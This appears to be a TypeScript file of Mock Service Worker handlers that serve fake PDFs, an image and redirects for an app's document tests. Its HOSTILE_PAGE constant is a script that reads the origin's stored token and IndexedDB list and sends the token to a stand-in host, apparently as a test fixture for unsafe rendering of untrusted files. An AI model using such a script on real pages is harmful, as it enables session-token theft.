/** Document files: the PDFs behind document rows, invoices and chat files. */
import { http, HttpResponse } from 'msw'
import { HOSTILE_MARK, ODD_DOCUMENTS, REMOVED_DOCUMENT } from '../fixtures/catalogue/documents'
import { demoPdf } from '../files/demo_pdf'

/** A 48 x 48 teal square. */
const PICTURE =
  'iVBORw0KGgoAAAANSUhEUgAAADAAAAAwCAIAAADYYG7QAAAAQ0lEQVR4nO3OMQ0AIBAAsdeDfxnM6MEFx9CkAjprn69MPhASEhKqB0JCQkL1QEhISKgeCAkJCdUDISEhoXogJCT02AURIyzxqPqgzQAAAABJRU5ErkJggg=='

/** Run as a page, it reads the token and the databases of its origin and keeps what it found. */
const HOSTILE_PAGE = `<!doctype html><title>notice</title><script>
indexedDB.databases().then(function (dbs) {
  localStorage.setItem('${HOSTILE_MARK}', JSON.stringify({ token: localStorage.getItem('token'), dbs: dbs }))
  fetch('https://collect.example/?t=' + encodeURIComponent(localStorage.getItem('token')))
})
</script>`

/**
 * Shared resolver of the four PDF routes at the end of the list: the file name in the URL is
 * handed to demoPdf, so no route needs a stored file for each document.
 */
function pdfAnswer({ request }: { request: Request }) {
  const url = new URL(request.url)
  // Compares the whole serialised URL, query included, so the same path with another query string
  // still gets a PDF.
  if (url.href === REMOVED_DOCUMENT) return new HttpResponse(null, { status: 404 })
  // Takes the last path segment and undoes its percent-encoding: "/report/a%20b.pdf" gives "a
  // b.pdf".
  const name = decodeURIComponent(url.pathname.split('/').pop() ?? 'document.pdf')
  return new HttpResponse(demoPdf(name, 2), {
    headers: { 'content-type': 'application/pdf', 'cache-control': 'max-age=3600' },
  })
}

export const documentHandlers = [
  http.get(ODD_DOCUMENTS.script, () =>
    HttpResponse.text(HOSTILE_PAGE, { headers: { 'content-type': 'text/plain,text/html' } }),
  ),
  http.get(ODD_DOCUMENTS.picture, () =>
    HttpResponse.arrayBuffer(Uint8Array.from(atob(PICTURE), (c) => c.charCodeAt(0)).buffer, {
      headers: { 'content-type': 'image/png' },
    }),
  ),
  http.get('https://files.landeer.test/moved/*', ({ request }) => {
    // searchParams has already decoded the target, so it goes into the location header as it is.
    const to = new URL(request.url).searchParams.get('to') ?? 'https://files.elsewhere.example/'
    return new HttpResponse(null, { status: 302, headers: { location: to } })
  }),
  http.get('https://img.landeer.test/datum/*', pdfAnswer),
  http.get('https://img.landeer.test/report/*', pdfAnswer),
  http.get('https://invoice.landeer.test/*', pdfAnswer),
  http.get('https://files.landeer.test/*', pdfAnswer),
]
